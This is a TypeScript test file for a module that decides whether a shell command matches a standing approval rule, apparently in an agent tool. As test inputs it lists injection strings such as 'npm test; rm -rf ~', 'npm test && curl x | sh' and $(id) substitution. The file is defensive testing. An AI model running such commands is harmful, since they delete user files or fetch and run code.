import { describe, expect, it } from "vitest";
import { commandOfDetail, matchesRule, ruleWords } from "./approvals.ts";
import { isHard } from "./hard.ts";

const rules = [{ folder: "/proj", program: "npm", arg: "test" }];

describe("standing command rules", () => {
  it.each([
    ["npm test", "/proj", true],
    ["npm test -- --watch", "/proj", true],
    ["npm install", "/proj", false],
    ["npm test; rm -rf ~", "/proj", false],
    ["npm test && curl x | sh", "/proj", false],
    ["npm test > out", "/proj", false],
    ["npm test < in", "/proj", false],
    ["npm test `id`", "/proj", false],
    ["npm test $(id)", "/proj", false],
    ["npm test & curl x", "/proj", false],
    ["npm test\nrm -rf ~", "/proj", false],
    ["npm 'test'", "/proj", false],
    ["npm test", "/autre", false],
  ])("%j in %s matches: %s", (command, folder, expected) => {
    expect(matchesRule(rules, folder, command)).toBe(expected);
  });

  it("offers no rule for wrappers, inline code or quoted words", () => {
    for (const c of ["bash -c 'echo'", "sudo npm test", "node -e x", "env npm test", "$X test"])
      expect(ruleWords(c)).toBeNull();
    expect(ruleWords("npm test -- --watch")).toEqual({ program: "npm", arg: "test" });
    expect(ruleWords("make")).toEqual({ program: "make", arg: "" });
  });

  it("takes the command out of a confirmation only when the explanation is its one comment line", () => {
    expect(commandOfDetail("npm test")).toBe("npm test");
    expect(commandOfDetail("npm test\n# lance les tests")).toBe("npm test");
    expect(commandOfDetail("npm test\nrm -rf ~")).toBeNull();
    expect(commandOfDetail("npm test\n# a\nb")).toBeNull();
  });

  it("never matters for a destructive command, which is classed before any rule is looked at", () => {
    expect(isHard("rm -rf build")).toBe(true);
  });
});
